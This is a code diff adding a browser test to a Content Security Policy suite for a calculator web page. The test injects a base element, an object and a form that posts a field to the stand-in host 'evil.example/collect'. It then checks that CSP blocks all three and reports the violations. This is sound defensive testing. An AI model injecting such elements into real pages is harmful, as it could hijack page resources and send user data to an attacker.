@@ -83,6 +83,44 @@ test("the kit's tooltip and collapsible panel style themselves through script, n
   }
 });
 
+test('an inserted base element, plugin or form cannot take a page elsewhere', async () => {
+  const { context, page } = await rig.open('websites/en/Velmora_Calc1_hxRechner/index', DESKTOP);
+  try {
+    const before = await page.evaluate(() => document.baseURI);
+    const after = await page.evaluate(() => {
+      const base = document.createElement('base');
+      base.href = 'https://evil.example/';
+      document.head.prepend(base);
+      const object = document.createElement('object');
+      object.data = 'data:text/html,x';
+      document.body.append(object);
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/collect';
+      form.method = 'post';
+      form.innerHTML = '<input name="abs1" value="9.0">';
+      document.body.append(form);
+      form.submit();
+      return document.baseURI;
+    });
+    expect(after).toBe(before);
+    // The reports come in any order.
+    const seen: string[] = [];
+    await expect
+      .poll(
+        () => {
+          seen.push(...rig.takeViolations());
+          return ['base-uri', 'object-src', 'form-action'].filter((directive) => !seen.some((v) => v.startsWith(directive)));
+        },
+        // reports travel from the page to the test; a busy machine is slow to carry them
+        { timeout: 15_000 },
+      )
+      .toEqual([]);
+    expect(page.url()).toContain('/Velmora_Calc1_hxRechner/index');
+  } finally {
+    await context.close();
+  }
+});
+
 describe('the violation check', () => {
   const fixtures = mkdtempSync(join(tmpdir(), 'velmora-csp-'));
   afterAll(() => rmSync(fixtures, { recursive: true, force: true }));
